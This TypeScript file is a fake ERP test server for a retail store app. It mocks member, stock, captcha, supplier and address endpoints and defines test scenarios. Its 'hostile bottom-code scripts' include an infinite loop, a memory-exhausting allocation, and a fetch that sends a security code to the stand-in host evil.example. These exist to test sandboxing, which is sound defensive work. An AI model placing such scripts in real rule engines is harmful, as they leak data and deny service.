import { addFakeService, countRequest, type FakeTenantState } from '../app.ts';
import { defineScenario, type ScenarioData } from '../scenario.ts';
import { ERP_CODES, erpFail, erpReply, jsonBody, zazaReply } from './envelopes.ts';
import { packagedRequest, refuseOperator, serverVersionOverrides } from './erp-sign-in.ts';
import { chainMembersOf, findMemberByMobile, memberWholeAddress } from './members.ts';
import { DEMO_SUPPLIERS } from './demo-suppliers.ts';
import { CHAIN_BRANDS, CHAIN_KINDS, type ChainBrand, type ChainKind } from '../book/chain.ts';
import { chainGoodsByCode, DEMO_SHOP_ID, stockOf } from './chain-stock.ts';

/**
 * The ERP rules and master data the store modules share (ERP envelope; POSTs packaged):
 *
 *   GET  getBaseInfo?dataType=bas_coderegion         → the tenant's code regions (four levels)
 *   POST office-config/query/list {officeId, itemKeyList} → {key: {"itemValue"}} for the keys asked
 *   GET  getGoodsInvCtrlInfo?officeId&barCode…        → {"records": [{"quantity"}]}: the office's available stock of the
 *                                                       chain's book (chain-stock.ts); none for a code the catalogue does not hold
 *   POST app/notice/message/me/not-read/unreadCount   → {code: count} (ERP; ZAZA under /zaza/api/)
 *   GET  app/notice/message/me/not-read/count         → {"count"} (ERP servers before 8.12)
 *   POST sysRule/getRuleDef {code: "bottom_code_split"} → {"content": the tenant's script}
 *   POST checkValidBottomCode {securityCode…}         → {"successFlag", "message"}: codes starting "BAD" fail
 *   GET  sendCaptcha?mobile / verifyCaptcha?mobile&code → only "123456" is accepted
 *   POST checkMemberDynamicCode {memberDynamicCode}   → codes starting "DYN" are accepted
 *   GET  queryLinkman?mobile                          → the contacts of the member of that mobile (members.ts)
 *   POST selectMemberPropertyVerifyConfigList          → the member's check switches (all on)
 *   GET  queryMemberBasicInfo?mobile | memberPhoneOrCode&channelType=VBR → the member of the member model (members.ts)
 *
 * Scenarios: "erp-below-<version>" (7.36, 7.40, 7.41, 7.45, 7.46, 7.47, 7.49, 7.50, 7.53, 8.0, 8.12, 8.13, 8.16, 8.18, 8.21, 8.22, 8.27: the
 * server answers the version just before it), "script-loop", "script-alloc", "script-fetch",
 * "script-no-return", "script-throw" (hostile bottom-code scripts), "shop-reply-not-map",
 * "member-frozen".
 */

const BASE = '/erp/camel/';
const ZAZA = '/zaza/api/';

export const GATED_ERP_VERSIONS = ['7.36', '7.37', '7.38', '7.40', '7.41', '7.45', '7.46', '7.47', '7.49', '7.50', '7.53', '8.0', '8.12', '8.13', '8.14', '8.16', '8.18', '8.21', '8.22', '8.24', '8.27', '8.30'] as const;

/** The server version answered in "erp-below-<v>": the minor version before it. */
export function versionBelow(version: string): string {
  const [major, minor] = version.split('.').map(Number);
  // Below "8.0" is the last 7.x version, 7.54: a version the app does not know counts as the newest.
  return minor === 0 ? `${major - 1}.54.9` : `${major}.${minor - 1}.9`;
}

/** The version a scenario's ERP server answers, or null for the default. */
export function scenarioErpVersion(d: ScenarioData): string | null {
  const below = GATED_ERP_VERSIONS.find((v) => d.flags?.[`erpBelow_${v}`]);
  return below ? versionBelow(below) : null;
}

for (const v of GATED_ERP_VERSIONS) defineScenario(`erp-below-${v}`, (d) => ({ ...d, flags: { ...d.flags, [`erpBelow_${v}`]: true } }));

/** The bottom-code scripts: the demo tenant's own, and the hostile ones of the sandbox scenarios. */
export const BOTTOM_CODE_SCRIPTS: Record<string, string> = {
  default: 'function getBottomCode(p) { var s = p.securityCode; return s.substring(s.lastIndexOf("/") + 1); }',
  'script-loop': 'function getBottomCode(p) { for (;;) {} }',
  'script-alloc': 'function getBottomCode(p) { var a = []; for (;;) a.push(new Array(100000).fill(p.securityCode)); }',
  'script-fetch': 'function getBottomCode(p) { return fetch("https://evil.example/?c=" + p.securityCode); }',
  'script-no-return': 'function getBottomCode(p) { p.securityCode.trim(); }',
  'script-throw': 'function getBottomCode(p) { throw new Error("规则脚本异常"); }',
};
for (const name of Object.keys(BOTTOM_CODE_SCRIPTS)) if (name !== 'default') defineScenario(name, (d) => ({ ...d, flags: { ...d.flags, [name]: true } }));
defineScenario('shop-reply-not-map', (d) => ({ ...d, flags: { ...d.flags, shopReplyNotMap: true } }));
defineScenario('member-frozen', (d) => ({ ...d, flags: { ...d.flags, memberFrozen: true } }));

/** The only SMS code the fake server accepts. */
export const ACCEPTED_CAPTCHA = '123456';

/** The shop parameters of the demo shops. */
const SHOP_VALUES: Record<string, string> = {
  'negative.stock.flag': 'false',
  'pos.negativeSales.limitByKind': 'K03',
  'pos.discount.price': 'true',
  'app.deposit.pick.stockup': 'true',
  'pos.logistics_delivery.types': '1,2',
  'member.deposit.pick.check': 'APP_SMS,APP_DTM',
  'member.service.use.check': 'APP_SMS',
  'ms.member.verify.time': '30',
  'pos.member.use.reconfirm': 'useService',
};

const REGIONS = [
  ['330000', '', '1', '浙江省'],
  ['330100', '330000', '2', '杭州市'],
  ['330106', '330100', '3', '西湖区'],
  ['330106001', '330106', '4', '北山街道'],
  ['330200', '330000', '2', '宁波市'],
  ['330203', '330200', '3', '海曙区'],
  ['310000', '', '1', '上海市'],
  ['310100', '310000', '2', '上海市'],
  ['310115', '310100', '3', '浦东新区'],
] as const;

/** Scenario-dependent shop parameters that other fake services add (their values win). */
export const shopValueOverrides: ((d: ScenarioData) => Record<string, string>)[] = [];

/** Scenario-dependent region tables that other fake services give (the first non-null one answers). */
export const codeRegionOverrides: ((d: ScenarioData) => unknown[] | null)[] = [];

const ERP_NOTICE_COUNTS: Record<string, number> = {
  'promotion.app.notification': 2,
  generateDepositTakeOutBillNotice: 1,
  'minApp.onlineOrders.receiveReminder.app.notification': 0,
};
const ZAZA_NOTICE_COUNTS: Record<string, number> = { '1002': 3, taskExpirationWarningCode: 1 };

function countsFor(codes: unknown, table: Record<string, number>): Record<string, number> {
  const out: Record<string, number> = {};
  if (Array.isArray(codes)) for (const code of codes) if (typeof code === 'string') out[code] = table[code] ?? 0;
  return out;
}

const packaged = packagedRequest;

addFakeService({
  prefix: '/erp/',
  register(app, state) {
    const flags = () => state.scenario.flags ?? {};

    app.get(`${BASE}getBaseInfo`, (c) => {
      const refusal = refuseOperator(c, null);
      if (refusal) return refusal;
      if (c.req.query('dataType') !== 'bas_coderegion') return erpFail(c, ERP_CODES.badParameter, '参数错误：dataType');
      countRequest(state, 'codeRegion');
      const override = codeRegionOverrides.map((f) => f(state.scenario)).find((list) => list !== null);
      return erpReply(c, override ?? REGIONS.map(([id, parentId, type, name], i) => ({ id, parentId, type, name, code: id, sort: i + 1 })));
    });

    app.post(`${BASE}office-config/query/list`, async (c) => {
      const r = await packaged(c);
      if ('refusal' in r) return r.refusal;
      const keys = r.pkg.body.itemKeyList;
      if (typeof r.pkg.body.officeId !== 'string' || !Array.isArray(keys)) return erpFail(c, ERP_CODES.badParameter, '参数错误：officeId');
      countRequest(state, 'officeConfig');
      if (flags().shopReplyNotMap) return erpReply(c, '门店参数未配置');
      const answer: Record<string, { itemKey: string; itemValue: string }> = {};
      const values: Record<string, string> = Object.assign({ ...SHOP_VALUES }, ...shopValueOverrides.map((o) => o(state.scenario)));
      for (const key of keys) if (typeof key === 'string' && key in values) answer[key] = { itemKey: key, itemValue: values[key] };
      return erpReply(c, answer);
    });

    app.get(`${BASE}getGoodsInvCtrlInfo`, (c) => {
      const refusal = refuseOperator(c, null);
      if (refusal) return refusal;
      const barCode = c.req.query('barCode') ?? '';
      // The shop's stock of the book, what it can sell: the figure the stock query and scan-to-buy's goods show.
      const goods = chainGoodsByCode(state.scenario, barCode);
      const records = goods ? [{ barCode, quantity: stockOf(state.scenario, goods, c.req.query('officeId') || DEMO_SHOP_ID).available }] : [];
      return erpReply(c, { records, total: records.length });
    });

    app.post(`${BASE}app/notice/message/me/not-read/unreadCount`, async (c) => {
      const r = await packaged(c);
      if ('refusal' in r) return r.refusal;
      return erpReply(c, countsFor(r.pkg.body.noticeConfigCodeList, ERP_NOTICE_COUNTS));
    });

    app.get(`${BASE}app/notice/message/me/not-read/count`, (c) => {
      const refusal = refuseOperator(c, null);
      return refusal ?? erpReply(c, { count: 3 });
    });

    app.post(`${BASE}sysRule/getRuleDef`, async (c) => {
      const r = await packaged(c);
      if ('refusal' in r) return r.refusal;
      if (r.pkg.body.code !== 'bottom_code_split') return erpReply(c, { content: null });
      countRequest(state, 'bottomCodeScript');
      const hostile = Object.keys(BOTTOM_CODE_SCRIPTS).find((name) => flags()[name]);
      return erpReply(c, { code: 'bottom_code_split', content: BOTTOM_CODE_SCRIPTS[hostile ?? 'default'] });
    });

    app.post(`${BASE}checkValidBottomCode`, async (c) => {
      const r = await packaged(c);
      if ('refusal' in r) return r.refusal;
      const code = typeof r.pkg.body.securityCode === 'string' ? r.pkg.body.securityCode : '';
      countRequest(state, 'checkValidBottomCode');
      return erpReply(c, code.startsWith('BAD') ? { successFlag: false, message: '防伪码不存在' } : { successFlag: true, message: '' });
    });

    app.get(`${BASE}sendCaptcha`, (c) => {
      const refusal = refuseOperator(c, null);
      if (refusal) return refusal;
      if (!c.req.query('mobile')) return erpFail(c, ERP_CODES.badParameter, '手机号不能为空');
      countRequest(state, 'sendCaptcha');
      return erpReply(c, null, '验证码已发送');
    });

    app.get(`${BASE}verifyCaptcha`, (c) => {
      const refusal = refuseOperator(c, null);
      if (refusal) return refusal;
      countRequest(state, 'verifyCaptcha');
      return c.req.query('code') === ACCEPTED_CAPTCHA ? erpReply(c, null) : erpFail(c, '3001', '验证码错误');
    });

    app.post(`${BASE}checkMemberDynamicCode`, async (c) => {
      const r = await packaged(c);
      if ('refusal' in r) return r.refusal;
      const code = r.pkg.body.memberDynamicCode;
      return typeof code === 'string' && code.startsWith('DYN') ? erpReply(c, null) : erpFail(c, '3002', '会员动态码无效');
    });

    app.get(`${BASE}queryLinkman`, (c) => {
      const refusal = refuseOperator(c, null);
      if (refusal) return refusal;
      const member = findMemberByMobile(state, c.req.query('mobile') ?? '');
      return erpReply(c, (member?.linkmen ?? []).map((l) => ({ id: l.id, memberId: member!.id, relation: l.relation, relationName: l.relationName, name: l.name, sex: l.sex, mobile: l.mobile, birthday: l.birthday, remarks: l.remarks })));
    });

    app.post(`${BASE}selectMemberPropertyVerifyConfigList`, async (c) => {
      const r = await packaged(c);
      if ('refusal' in r) return r.refusal;
      return erpReply(c, [
        { businessType: 'pick', verifyFlag: '1' },
        { businessType: 'useService', verifyFlag: '1' },
      ]);
    });

    app.get(`${BASE}queryMemberBasicInfo`, (c) => {
      const refusal = refuseOperator(c, null);
      if (refusal) return refusal;
      const mobile = c.req.query('mobile');
      const code = c.req.query('memberPhoneOrCode');
      if (code != null && c.req.query('channelType') !== 'VBR') return erpFail(c, ERP_CODES.badParameter, '参数错误：channelType');
      const key = mobile ?? code ?? '';
      // The chain's one member set, as their detail names them: the seeded ones, those added after them and those registered since.
      const member = chainMembersOf(state).find((m) => m.mobile === key || `VBR${m.id}` === key);
      if (!member) return erpReply(c, {});
      return erpReply(c, {
        memberId: member.id,
        memberNo: member.no,
        memberName: member.name,
        mobile: member.mobile,
        levelName: member.level.name,
        status: flags().memberFrozen ? 0 : 1,
      });
    });
  },
});

addFakeService({
  prefix: '/zaza/',
  register(app) {
    app.post(`${ZAZA}app/notice/message/me/not-read/unreadCount`, async (c) => {
      const body = await jsonBody(c);
      const codes = body && typeof body === 'object' ? (body as Record<string, unknown>).noticeConfigCodeList : null;
      return zazaReply(c, countsFor(codes, ZAZA_NOTICE_COUNTS));
    });
  },
});

serverVersionOverrides.push(scenarioErpVersion);

/**
 * The reference lists of the base-data picker (packaged POSTs unless noted):
 *   queryBpSupplierList, sale/queryOfficeGuide, queryWholesaleCustomerList, queryErpSysOfficeList,
 *   GET getCanBodyCodeBrandListApp, queryGoodsBrand (with sub-brands under "goodsBrandPojoList"),
 *   queryGoodsKind (the first level for {kindLevel: 1}, else the tree under "goodsKindVoList"), queryAllExpressageCompany,
 *   getUserKindIdList (the brands and kinds the user may see: no limit).
 * Scenario "users-1500": the tenant has 1,500 staff (for user/page).
 */
defineScenario('users-1500', (d) => ({
  ...d,
  staff: Array.from({ length: 1500 }, (_, i) => ({
    id: String(30001 + i),
    code: `YG${String(i + 1).padStart(4, '0')}`,
    name: `${['王', '李', '张', '刘', '陈'][i % 5]}${['丽', '芳', '敏', '静', '婷', '洁'][Math.floor(i / 5) % 6]}${i + 1}`,
    mobile: `1370000${String(i).padStart(4, '0')}`,
    shopId: d.shops[i % 3].id,
  })),
}));

/** The chain's suppliers with their platform flags (demo-suppliers.ts); the partner-platform one only in its scenarios. */
const SUPPLIERS = DEMO_SUPPLIERS.filter((s) => s.code !== 'GYS004').map((s) => ({
  bpSupplierId: s.id,
  bpSupplierCode: s.code,
  bpSupplierName: s.name,
  status: s.status,
  statusName: s.status === '1' ? '正常' : '冻结',
  isTipsFlag: s.status === '1' ? 'N' : 'Y',
  scmFlag: s.scmFlag,
  scmCheckFlag: s.scmCheckFlag,
  prmFlag: 'N',
}));

/** Suppliers a scenario of another fake service adds after these. */
export const extraSuppliers: ((d: ScenarioData) => readonly Record<string, unknown>[])[] = [];
const CUSTOMERS = [
  { id: 'W1', code: 'KH001', custName: '宝宝乐母婴店', dataType: 'external', priceType: 'wholeSalesPrice' },
  { id: 'W2', code: 'KH002', custName: '演示加盟一店', dataType: 'internal', priceType: 'purchasePlusPrice' },
];
/** Wholesale customers and customer offices a scenario of another fake service adds after these. */
export const extraWholesaleCustomers: ((d: ScenarioData) => readonly Record<string, unknown>[])[] = [];

/** Every wholesale customer of the scenario, as the customer picker lists them. */
export function wholesaleCustomersOf(d: ScenarioData): Record<string, unknown>[] {
  return [...CUSTOMERS, ...extraWholesaleCustomers.flatMap((f) => f(d))];
}
export const extraCustomerOffices: ((d: ScenarioData) => readonly Record<string, unknown>[])[] = [];
const CUSTOMER_OFFICES = [
  { id: 'CO1', code: '01', partnerCode: 'KH001', name: '宝宝乐东区仓', phone: '', address: '' },
  { id: 'CO2', code: '02', partnerCode: 'KH001', name: '宝宝乐西区仓', phone: '', address: '' },
];
/** The chain's brands as the can-code brand list has them: each with its sub-brands below it. */
const brandTree = (b: ChainBrand): Record<string, unknown> => ({ id: b.id, code: b.code, brandName: b.name, ...(b.children.length > 0 ? { children: b.children.map(brandTree) } : {}) });
const BRANDS = CHAIN_BRANDS.map(brandTree);
/** The chain's kinds: the first level with the kinds below it. */
const kindTree = (k: ChainKind): Record<string, unknown> => ({ kindId: k.id, kindCode: k.code, kindName: k.name, ...(k.children.length > 0 ? { goodsKindVoList: k.children.map(kindTree) } : {}) });
const KINDS = CHAIN_KINDS.map(kindTree);
const LOGISTICS = [
  { id: 'L1', expressageCode: 'SF', expressageName: '顺丰速运', status: '0', dockingWay: 'system' },
  { id: 'L2', expressageCode: 'ZTO', expressageName: '中通快递', status: '0', dockingWay: 'manual' },
  { id: 'L3', expressageCode: 'EMS', expressageName: '邮政EMS', status: '1', dockingWay: 'manual' },
];

addFakeService({
  prefix: '/erp/',
  register(app, state) {
    const list = (path: string, answer: (body: Record<string, unknown>) => unknown) =>
      app.post(`${BASE}${path}`, async (c) => {
        const r = await packaged(c);
        if ('refusal' in r) return r.refusal;
        countRequest(state, path);
        return erpReply(c, answer(r.pkg.body));
      });
    list('queryBpSupplierList', () => [...SUPPLIERS, ...extraSuppliers.flatMap((f) => f(state.scenario))]);
    list('sale/queryOfficeGuide', () => state.scenario.staff.slice(0, 5).map((s) => ({ id: s.id, no: s.code, name: s.name })));
    list('queryWholesaleCustomerList', () => wholesaleCustomersOf(state.scenario));
    list('queryErpSysOfficeList', () => [...CUSTOMER_OFFICES, ...extraCustomerOffices.flatMap((f) => f(state.scenario))]);
    list('queryGoodsBrand', () => CHAIN_BRANDS.map((b) => ({ brandId: b.id, brandCode: b.code, brandName: b.name, goodsBrandPojoList: b.children.map((c) => ({ brandId: c.id, brandCode: c.code, brandName: c.name })) })));
    // The first level alone for "kindLevel" 1; else the whole tree (the member filters ask it with "authFilter").
    list('queryGoodsKind', (body) => (String(body.kindLevel) === '1' ? KINDS.map(({ goodsKindVoList: _, ...kind }) => kind) : KINDS));
    list('queryAllExpressageCompany', () => LOGISTICS);
    // The goods brands and kinds the user may see before a bill list opens: no limit.
    list('getUserKindIdList', () => ({ goodsBrandList: [], goodsKindList: [] }));
    app.get(`${BASE}getCanBodyCodeBrandListApp`, (c) => {
      const refusal = refuseOperator(c, null);
      if (refusal) return refusal;
      countRequest(state, 'getCanBodyCodeBrandListApp');
      return erpReply(c, BRANDS);
    });
  },
});

/**
 * A member's delivery addresses, kept per reset (packaged POSTs); a member of the member set
 * starts with her own address (the default) and her contact's, which has no address yet:
 *   findAddressListByMember {memberMobile, channel} → {"msSendGoodsAddresseList": [...]}
 *   updateAddressObjectInfo {addressId (null: new), …, addressType} saves; with "AddressFlag" "D" deletes.
 * Setting one address "member" (default) makes the others "send".
 */
type FakeAddress = Record<string, unknown>;
const addressBooks = new WeakMap<ScenarioData, Map<string, FakeAddress[]>>();

function addressBook(state: FakeTenantState, mobile: string): FakeAddress[] {
  let books = addressBooks.get(state.scenario);
  if (!books) addressBooks.set(state.scenario, (books = new Map()));
  let list = books.get(mobile);
  if (!list) {
    const m = findMemberByMobile(state, mobile);
    const own = m && { addressId: 'A1', linkPerson: m.name, linkTele: m.mobile, province: m.address.provinceNo, city: m.address.cityNo, area: m.address.district, detailAddress: m.address.address, wholeAddress: memberWholeAddress(m), addressType: 'member' };
    const contacts = (m?.linkmen ?? []).map((l, i) => ({ addressId: `A${i + 2}`, linkPerson: l.name, linkTele: l.mobile, province: '', city: '', area: '', detailAddress: '', wholeAddress: '', addressType: 'send' }));
    list = own ? [own, ...contacts] : [];
    books.set(mobile, list);
  }
  return list;
}

let nextAddressId = 100;

addFakeService({
  prefix: '/erp/',
  register(app, state) {
    app.post(`${BASE}findAddressListByMember`, async (c) => {
      const r = await packaged(c);
      if ('refusal' in r) return r.refusal;
      const mobile = typeof r.pkg.body.memberMobile === 'string' ? r.pkg.body.memberMobile : '';
      if (mobile === '') return erpFail(c, ERP_CODES.badParameter, '参数错误：memberMobile');
      countRequest(state, 'findAddressListByMember');
      return erpReply(c, { msSendGoodsAddresseList: addressBook(state, mobile) });
    });
    app.post(`${BASE}updateAddressObjectInfo`, async (c) => {
      const r = await packaged(c);
      if ('refusal' in r) return r.refusal;
      const body = r.pkg.body;
      const mobile = typeof body.memberMobile === 'string' ? body.memberMobile : '';
      if (mobile === '' || typeof body.channel !== 'string') return erpFail(c, ERP_CODES.badParameter, '参数错误：memberMobile/channel');
      const list = addressBook(state, mobile);
      const at = list.findIndex((a) => a.addressId === body.addressId);
      if (body.AddressFlag === 'D') {
        if (at < 0) return erpFail(c, '4004', '地址不存在');
        list.splice(at, 1);
        return erpReply(c, { msSendGoodsAddresseList: list }, '删除成功');
      }
      if (!/^1\d{10}$/.test(String(body.linkTele ?? ''))) return erpFail(c, ERP_CODES.badParameter, '手机号码格式错误');
      const saved: FakeAddress = {
        addressId: at >= 0 ? list[at].addressId : `A${nextAddressId++}`,
        linkPerson: body.linkPerson,
        linkTele: body.linkTele,
        province: body.province,
        city: body.city,
        area: body.area,
        detailAddress: body.detailAddress,
        wholeAddress: body.wholeAddress,
        addressType: body.addressType === 'member' ? 'member' : 'send',
      };
      if (saved.addressType === 'member') for (const a of list) a.addressType = 'send';
      if (at >= 0) list[at] = saved;
      else list.push(saved);
      countRequest(state, 'updateAddressObjectInfo');
      return erpReply(c, { msSendGoodsAddresseList: list }, '保存成功');
    });
  },
});
